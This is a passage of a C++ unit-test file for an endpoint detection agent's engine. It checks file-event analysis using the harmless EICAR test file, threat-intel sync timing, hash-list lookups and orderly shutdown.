    std::size_t submitted = 0;
    std::size_t submissions = 0;
    const ImmediateSubmitter submit = [&submitted, &submissions](std::vector<DetectionMap> detections,
                                                                 const grpc::client::DeferredDetections& then) {
        ++submissions;
        submitted += detections.size() + (then ? then().size() : 0);
    };
    RepeatedDetections repeated;
    const auto at_once = [&](const events::FileEvent& event) {
        return analyze_file_event_at_once(cfg, signature::builtin_signatures(), *detector, repeated, submit, event);
    };
    const auto path = dir_.write("eicar.com", kEicar);
    const auto read = telemetry::file::measure_file(path, make_engine(cfg).watch_options());
    ASSERT_TRUE(read && read->content_check);

    // Not read by the watch thread (too large for it, or unreadable then).
    EXPECT_FALSE(at_once(unread({{"path", path}, {"size", "68"}})));
    // Read but not checked: the heuristic must still look at the content.
    events::FileEvent unchecked = *read;
    unchecked.content_check.reset();
    EXPECT_FALSE(at_once(unchecked));
    // The indicators are being replaced: their lock is not waited for here.
    auto while_writing = [&]() -> boost::asio::awaitable<bool> {
        auto writing = co_await detector->write();
        co_return at_once(*read);
    };
    EXPECT_FALSE(test_runtime().block_on(while_writing()));
    EXPECT_EQ(submitted, 0u);
    // Nothing to analyse is done at once, as the engine drops it.
    EXPECT_TRUE(at_once(unread({{"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}}, dir_.path())));
    EXPECT_EQ(submitted, 0u);
    // The file analysis and the indicator match, in one submission.
    EXPECT_TRUE(at_once(*read));
    EXPECT_EQ(submitted, 2u);
    EXPECT_EQ(submissions, 1u);
}

// The record's entropy comes from the heuristic's count of the bytes when the heuristic
// checks the content, and is the one the watch's own count gives without it.
TEST_F(FileEventAnalysis, TheRecordsEntropyIsTheSameWithTheHeuristicsCount) {
    const auto options = make_engine(config()).watch_options();
    ASSERT_TRUE(options.content_check);
    std::string mixed;
    for (int i = 0; i < 70'000; ++i) mixed.push_back(static_cast<char>((i * 7919) % 251));
    for (const auto& [name, content] : {std::pair<std::string, std::string>{"one.txt", "a"},
                                        {"eicar.com", kEicar},
                                        {"mixed.bin", mixed}}) {
        const auto path = dir_.write(name, content);
        const auto checked = telemetry::file::measure_file(path, options);
        const auto plain = telemetry::file::measure_file(path);
        ASSERT_TRUE(checked && checked->content_check && plain) << name;
        EXPECT_EQ(checked->record.at("entropy"), plain->record.at("entropy")) << name;
        EXPECT_EQ(checked->record.at("entropy"),
                  telemetry::file::format_entropy(telemetry::file::content_entropy(content)))
            << name;
    }
}

TEST_F(EngineTest, OnlyTheClientsOwnSubmissionAnalysesOnTheWatchThread) {
    const auto cfg = config();
    EXPECT_FALSE(make_engine(cfg).watch_options().handle_at_once) << "a submitter of its own gets every event";
    const Engine plain(cfg, grpc::client::Client(cfg), signature::builtin_signatures(),
                       std::make_shared<const heuristic::HeuristicDetector>(), shared_detector(cfg),
                       test_sources());
    EXPECT_TRUE(plain.watch_options().handle_at_once);
}

// --- the task -------------------------------------------------------------------------

TEST_F(EngineTest, WatchPathsComeFromMonitorPaths) {
    auto cfg = config();
    EXPECT_THAT(make_engine(cfg).watch_paths(), ElementsAre("/tmp"));
    cfg.telemetry.monitor_paths = std::vector<std::string>{};
    EXPECT_THAT(make_engine(cfg).watch_paths(), IsEmpty());
    cfg.telemetry.monitor_paths = std::vector<std::string>{"/a", "/b/*"};
    EXPECT_THAT(make_engine(cfg).watch_paths(), ElementsAre("/a", "/b/*"));
}

TEST_F(EngineTest, DisabledEngineLogsOneLineAndEnds) {
    auto cfg = config();
    cfg.detection.enabled = false;
    cfg.telemetry.collect_files = true;
    auto shared = std::make_shared<SharedEngine>(make_engine(cfg));
    LogCapture log;
    test_runtime().block_on(run_detection_task(shared, EngineTiming{10ms, 1}));
    EXPECT_THAT(engine_lines(log), ElementsAre("INFO Detection engine is disabled"));
    EXPECT_THAT(server_->requests(), IsEmpty());
    // The task's read guard is gone: the write side is free again.
    auto take_write = [&]() -> boost::asio::awaitable<void> { auto guard = co_await shared->write(); };
    test_runtime().block_on(take_write());
}

// The port of the listening socket the test's socket list reports.
constexpr int kListeningPort = 45454;

// Cancels the task at scope exit and waits (bounded) for it to end.
struct RunningTask {
    runtime::Task task;
    ~RunningTask() {
        task.cancel();
        for (int i = 0; i < 200 && !task.finished(); ++i) std::this_thread::sleep_for(10ms);
    }
};

TEST_F(EngineTest, IntelIsSyncedAgainOnEveryNthTick) {
    server_->script({{"method", "GET"},
                     {"path", kSyncPath},
                     {"json",
                      {{"indicators", json::array({{{"indicator_type", "NetworkPort"},
                                                    {"id", "test-port"},
                                                    {"value", std::to_string(kListeningPort)}}})}}}});
    auto shared =
        std::make_shared<SharedEngine>(make_engine(config(), {}, test_sources({listening_socket(kListeningPort)})));
    std::string sequence;
    {
        RunningTask running{runtime::Task::spawn(test_runtime().executor(),
                                                 run_detection_task(shared, EngineTiming{250ms, 3}))};
        const auto deadline = std::chrono::steady_clock::now() + 30s;
        for (;;) {
            sequence.clear();
            for (const auto& request : server_->requests("http")) {
                if (request["path"] == kSyncPath) sequence += 'S';
                if (request["path"] == kAlertsPath) {
                    const auto alert = json::parse(request["json"]["alerts"][0]["alert_data"].get<std::string>());
                    if (alert["ioc_id"] == "test-port") sequence += 'A';
                }
            }
            if (std::count(sequence.begin(), sequence.end(), 'S') >= 4 ||
                std::chrono::steady_clock::now() > deadline) {
                break;
            }
            std::this_thread::sleep_for(20ms);
        }
    }
    // The first sync runs beside the first tick, and its indicators are looked for at once
    // when they came after that tick's check: each of the three cycles before the re-sync of
    // the third tick reports the port once (a slow first answer leaves fewer), the cycle the
    // sync wakes never repeating what the first tick's reported. From then on one re-sync
    // follows every third cycle: the same answer again brings no extra cycle.
    const auto second = sequence.find('S', 1);
    ASSERT_NE(second, std::string::npos) << sequence;
    EXPECT_EQ(sequence.substr(0, 2), "SA") << sequence;
    EXPECT_LE(std::count(sequence.begin(), sequence.begin() + second, 'A'), 3) << sequence;
    EXPECT_EQ(sequence.substr(second, 9), "SAAASAAAS") << sequence;
}

TEST_F(EngineTest, NeitherTheWatchNorTheCyclesWaitForAHeldIntelSync) {
    // The server sits on the intel request far longer than the test runs.
    server_->script({{"method", "GET"}, {"path", kSyncPath}, {"delay", 120}, {"json", {{"indicators", json::array()}}}});
    TempDir watched;
    auto cfg = config();
    cfg.telemetry.collect_files = true;
    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path()};
    const IoCIndicator port{"held-port", IoCType::NetworkPort, std::to_string(kListeningPort), "high", 0.9,
                            "test port", {}};
    auto shared =
        std::make_shared<SharedEngine>(make_engine(cfg, {port}, test_sources({listening_socket(kListeningPort)})));
    RunningTask running{
        runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared, EngineTiming{100ms, 60}))};

    // Files written while the request is held are analysed with the lists in force; the file
    // is written again until the watch is seen to be on.
    auto seen = [](const json& a) { return a.contains("signature") || a.value("ioc_id", "") == "filehash-001"; };
    auto both_found = [](const std::vector<json>& all) {
        bool signature = false, indicator = false;
        for (const auto& alert : all) {
            signature = signature || alert.value("signature", "") == "eikar-standard-test";
            indicator = indicator || alert.value("ioc_id", "") == "filehash-001";
        }
        return signature && indicator;
    };
    std::vector<json> received;
    const auto deadline = std::chrono::steady_clock::now() + 15s;
    while (!both_found(received) && std::chrono::steady_clock::now() < deadline) {
        watched.write("eicar.com", kEicar);
        received = wait_for_alerts(2, seen, 1s);
    }
    EXPECT_TRUE(both_found(received));
    // The cycles keep their schedule, and the indicators are free to read for each of them.
    const auto cycles = wait_for_alerts(3, [](const json& a) { return a.value("ioc_id", "") == "held-port"; }, 15s);
    EXPECT_GE(std::count_if(cycles.begin(), cycles.end(),
                            [](const json& a) { return a.value("ioc_id", "") == "held-port"; }),
              3);
    std::size_t syncs = 0;
    for (const auto& request : server_->requests("http")) syncs += request["path"] == kSyncPath ? 1 : 0;
    EXPECT_EQ(syncs, 1u) << "the held sync is still the only one";
}

TEST_F(EngineTest, AResyncThatHangsHoldsNothingBack) {
    // The first sync is answered at once; the server sits on every re-sync.
    const json indicators = {{"indicators", json::array({{{"indicator_type", "NetworkPort"},
                                                          {"id", "test-port"},
                                                          {"value", std::to_string(kListeningPort)}}})}};
    server_->script({{"method", "GET"},
                     {"path", kSyncPath},
                     {"sequence", json::array({{{"json", indicators}}, {{"json", indicators}, {"delay", 120}}})}});
    TempDir watched;
    auto cfg = config();
    cfg.telemetry.collect_files = true;
    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path()};
    auto shared =
        std::make_shared<SharedEngine>(make_engine(cfg, {}, test_sources({listening_socket(kListeningPort)})));
    RunningTask running{
        runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared, EngineTiming{100ms, 2}))};
    auto syncs = [] {
        std::size_t count = 0;
        for (const auto& request : server_->requests("http")) count += request["path"] == kSyncPath ? 1 : 0;
        return count;
    };
    const auto deadline = std::chrono::steady_clock::now() + 20s;
    while (syncs() < 2 && std::chrono::steady_clock::now() < deadline) std::this_thread::sleep_for(20ms);
    ASSERT_EQ(syncs(), 2u) << "the re-sync was asked for";
    auto port_alerts = [] {
        const auto all = alerts();
        return std::count_if(all.begin(), all.end(), [](const json& a) { return a.value("ioc_id", "") == "test-port"; });
    };
    const auto before = port_alerts();

    // While the re-sync hangs, a file is analysed and the cycles go on with the indicators in force.
    const std::string path = watched.path() + "/during-resync.com";
    auto indicator_of_file = [&path](const json& a) {
        return a.value("ioc_id", "") == "filehash-001" && a.value("matched_value", "") == path;
    };
    // (written again until the watch is seen to be on)
    std::vector<json> found;
    const auto file_deadline = std::chrono::steady_clock::now() + 15s;
    while (std::count_if(found.begin(), found.end(), indicator_of_file) == 0 &&
           std::chrono::steady_clock::now() < file_deadline) {
        watched.write("during-resync.com", kEicar);
        found = wait_for_alerts(1, indicator_of_file, 1s);
    }
    EXPECT_GE(std::count_if(found.begin(), found.end(), indicator_of_file), 1);
    const auto cycles_deadline = std::chrono::steady_clock::now() + 15s;
    while (port_alerts() < before + 3 && std::chrono::steady_clock::now() < cycles_deadline) {
        std::this_thread::sleep_for(20ms);
    }
    EXPECT_GE(port_alerts(), before + 3);
    // A re-sync that comes due while the last one hangs is left out.
    EXPECT_EQ(syncs(), 2u);
}

// Files judged before the first hash list is in, by the engine's task and on the watch
// thread, are looked up in it when it comes: each listed one is reported then, once, as any
// hash-list detection, in the order they were judged; a later list adds nothing.
TEST_F(EngineTest, FilesJudgedBeforeTheFirstHashListAreLookedUpInItWhenItComes) {
    TempDir files;
    TempDir signatures;
    const std::string on_task = "judged on the engine's task";
    const std::string at_once = "judged on the watch thread";
    const auto cfg = config(signatures.path());
    auto detector = shared_detector(cfg);
    auto shared = std::make_shared<SharedEngine>(make_engine_on(cfg, detector));
    const Engine& engine = shared->unshared();
    RunningTask running{
        runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared, EngineTiming{1h, 60}))};

    const auto task_path = files.write("task.bin", on_task);
    const auto at_once_path = files.write("at-once.bin", at_once);
    const auto clean_path = files.write("clean.bin", "not listed");
    auto measured = [&engine](const std::string& path) {
        auto event = telemetry::file::measure_file(path, engine.watch_options());
        EXPECT_TRUE(event) << path;
        return std::move(*event);
    };
    test_runtime().block_on(engine.analyze_file_event(measured(task_path)));
    test_runtime().block_on(engine.analyze_file_event(measured(clean_path)));
    RepeatedDetections repeated;
    const ImmediateSubmitter none = [](std::vector<DetectionMap>, const grpc::client::DeferredDetections&) {};
    ASSERT_TRUE(analyze_file_event_at_once(cfg, signature::builtin_signatures(), *detector, repeated, none,
                                           measured(at_once_path)));
    EXPECT_THAT(alerts(), IsEmpty());

    const std::string later = "written once the list is in";
    const auto list = [&](std::vector<std::string> contents) {
        std::vector<std::string> entries;
        for (const auto& content : contents) {
            entries.push_back(fmt::format("{{\"sha256\": \"{}\"}}", utils::crypto::hash_sha256(content)));
        }
        return signatures.write("signatures.json", fmt::format("[{}]", fmt::join(entries, ",")));
    };
    auto load = [&detector](std::string path) { return ioc::reload_shared_signatures(*detector, std::move(path)); };
    test_runtime().block_on(load(list({on_task, at_once, later})));
    auto listed = [](const json& a) { return a.value("ioc_id", "").starts_with("hash-"); };
    auto received = wait_for_alerts(2, listed);
    ASSERT_EQ(received.size(), 2u);
    EXPECT_EQ(received[0]["ioc_id"], "hash-" + utils::crypto::hash_sha256(on_task));
    EXPECT_EQ(received[0]["matched_value"], task_path);
    EXPECT_EQ(received[0]["description"], "Matched synced malware signature database");
    EXPECT_EQ(received[0]["source"], "file");
    EXPECT_EQ(received[1]["ioc_id"], "hash-" + utils::crypto::hash_sha256(at_once));
    EXPECT_EQ(received[1]["matched_value"], at_once_path);

    // A second list settles nothing again; a file judged now is matched as it is judged.
    test_runtime().block_on(load(list({on_task, at_once, later, "another"})));
    test_runtime().block_on(engine.analyze_file_event(measured(files.write("later.bin", later))));
    received = wait_for_alerts(3, listed);
    ASSERT_EQ(received.size(), 3u);
    EXPECT_EQ(received[2]["matched_value"], files.path() + "/later.bin");
    EXPECT_EQ(detector->unshared().files_before_hash_list()->bytes(), 0u);
}

TEST_F(EngineTest, StartSyncsWatchesAndAnalysesFileEvents) {
    TempDir watched;
    auto cfg = config();
    cfg.telemetry.collect_files = true;
    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path(), watched.path() + "/missing"};
    auto shared = std::make_shared<SharedEngine>(make_engine(cfg));
    LogCapture log;
    std::vector<json> received;
    {
        RunningTask running{runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared))};
        const auto synced = server_->wait_for(1, "http", 10s);
        ASSERT_EQ(synced.size(), 1u);
        EXPECT_EQ(synced[0]["path"], kSyncPath);
        // The file is written again until the watch is seen to be on.
        const auto deadline = std::chrono::steady_clock::now() + 10s;
        auto seen = [](const json& a) { return a.contains("signature") || a.value("ioc_id", "") == "filehash-001"; };
        while (std::chrono::steady_clock::now() < deadline) {
            watched.write("eicar.com", kEicar);
            received = wait_for_alerts(2, seen, 1s);
            bool signature = false, indicator = false;
            for (const auto& alert : received) {
                signature = signature || alert == json{{"signature", "eikar-standard-test"},
                                                     {"file_path", watched.path() + "/eicar.com"}};
                indicator = indicator || alert.value("ioc_id", "") == "filehash-001";
            }
            if (signature && indicator) break;
        }
    }
    bool signature = false, indicator = false;
    for (const auto& alert : received) {
        signature = signature || alert == json{{"signature", "eikar-standard-test"},
                                                     {"file_path", watched.path() + "/eicar.com"}};
        indicator = indicator || (alert.value("ioc_id", "") == "filehash-001" &&
                                  alert["matched_value"] == watched.path() + "/eicar.com");
    }
    EXPECT_TRUE(signature);
    EXPECT_TRUE(indicator);
    const auto lines = log.lines();
    std::vector<std::string> milestones;
    for (const auto& line : lines) {
        if (line == "INFO zelto_agent::detection::engine: Starting detection engine" ||
            line == "INFO zelto_agent::detection::ioc: Syncing threat intel from server..." ||
            line.starts_with("INFO zelto_agent::telemetry::file: ")) {
            milestones.push_back(line);
        }
    }
    // The watch and the sync start together, in no fixed order.
    ASSERT_EQ(milestones.size(), 3u);
    EXPECT_EQ(milestones[0], "INFO zelto_agent::detection::engine: Starting detection engine");
    EXPECT_THAT(std::vector<std::string>(milestones.begin() + 1, milestones.end()),
                ::testing::UnorderedElementsAre(
                    "INFO zelto_agent::detection::ioc: Syncing threat intel from server...",
                    "INFO zelto_agent::telemetry::file: Started real-time monitoring on: " + watched.path()));
}

TEST_F(EngineTest, AStopServesTheFileEventsReceivedBeforeItAndEndsTheTask) {
    TempDir watched;
    auto cfg = config();
    cfg.telemetry.collect_files = true;
    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path()};
    auto shared = std::make_shared<SharedEngine>(make_engine(cfg));
    auto stop = std::make_shared<EngineStop>();
    // The cycle's period is long: after the first cycle only file events come.
    RunningTask running{
        runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared, EngineTiming{600s, 60}, stop))};
    // The indicator detections recorded in the served log, by path.
    auto recorded = [] {
        std::set<std::string> paths;
        std::ifstream in(served_alert_log());
        for (std::string line; std::getline(in, line);) {
            const auto alert = json::parse(json::parse(line).at("alert_data").get<std::string>());
            if (alert.value("ioc_id", "") == "filehash-001") paths.insert(alert.value("matched_value", ""));
        }
        return paths;
    };
    // The watch is on once a probe file is seen (it is written again until then).
    const std::string probe = watched.path() + "/probe.com";
    const auto deadline = std::chrono::steady_clock::now() + 20s;
    while (!recorded().count(probe) && std::chrono::steady_clock::now() < deadline) {
        watched.write("probe.com", kEicar);
        std::this_thread::sleep_for(200ms);
    }
    ASSERT_TRUE(recorded().count(probe));

    constexpr int kFiles = 5;
    for (int i = 0; i < kFiles; ++i) watched.write(fmt::format("stopped-{}.com", i), kEicar);
    stop->request(std::chrono::steady_clock::now() + kStopServeLimit);
    ASSERT_TRUE(running.task.wait_for(30s)) << "the engine ends by itself once stopped";

    // Every file written before the stop has its indicator detection in the served log.
    const auto paths = recorded();
    for (int i = 0; i < kFiles; ++i) EXPECT_TRUE(paths.count(fmt::format("{}/stopped-{}.com", watched.path(), i))) << i;
}

// An engine still at work on a file past the stop's limit is cut: the file it was on and the
// files still queued for it are named, each once, before the watch names what it holds.
TEST_F(EngineTest, AnEngineCutAtTheStopNamesTheFileItWasOnAndThoseQueued) {
    TempDir watched;
    auto cfg = config();
    cfg.telemetry.collect_files = true;
    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path()};
    // The first submission does not end by itself: the engine stays on that file.
    auto held = std::make_shared<std::atomic<bool>>(false);
    auto submit = [held](std::vector<DetectionMap>) -> boost::asio::awaitable<void> {
        if (held->exchange(true)) co_return;
        boost::asio::steady_timer never(co_await boost::asio::this_coro::executor, std::chrono::hours(1));
        co_await never.async_wait(boost::asio::use_awaitable);
    };
    grpc::client::Client client(cfg);
    auto shared = std::make_shared<SharedEngine>(
        Engine(cfg, client, signature::builtin_signatures(), std::make_shared<const heuristic::HeuristicDetector>(),
               shared_detector(cfg), std::move(submit), test_sources()));
    auto stop = std::make_shared<EngineStop>();
    LogCapture log;
    RunningTask running{
        runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared, EngineTiming{600s, 60}, stop))};
    // Written again until the watch is on and the engine is held on it.
    const std::string first = watched.path() + "/first.com";
    const auto deadline = std::chrono::steady_clock::now() + 20s;
    while (!held->load() && std::chrono::steady_clock::now() < deadline) {
        watched.write("first.com", kEicar);
        std::this_thread::sleep_for(200ms);
    }
    ASSERT_TRUE(held->load());
    std::vector<std::string> left;
    for (int i = 0; i < 5; ++i) left.push_back(watched.write(fmt::format("left-{}.com", i), kEicar));

    // As the daemon's stop does it, with a limit already reached.
    const auto limit = std::chrono::steady_clock::now();
    telemetry::file::FileCollector::finish_watching(limit, [&] {
        if (stop->request(limit)) (void)running.task.wait_for(100ms);
        running.task.cancel();
        EXPECT_TRUE(running.task.wait_for(30s)) << "a cut engine ends";
        return [stop](std::string_view path) { return stop->named(path); };
    });

    std::vector<std::string> named;
    for (const auto& line : log.lines()) {
        const std::string prefix = "WARN zelto_agent::detection::engine: File not analysed before shutdown: ";
        const std::string watch_prefix = "WARN zelto_agent::telemetry::file: File not analysed before shutdown: ";
        if (line.starts_with(prefix)) named.push_back(line.substr(prefix.size()));
        if (line.starts_with(watch_prefix)) named.push_back(line.substr(watch_prefix.size()));
    }
    // The file the engine was on comes first; every file written after it is named once, in
    // the order written (the probe may have been written more than once before it held).
    ASSERT_FALSE(named.empty());
    EXPECT_EQ(named.front(), first);
    std::vector<std::string> after(named.begin() + 1, named.end());
    after.erase(std::remove(after.begin(), after.end(), first), after.end());
    EXPECT_EQ(after, left);
}

}  // namespace
}  // namespace zelto::detection::engine
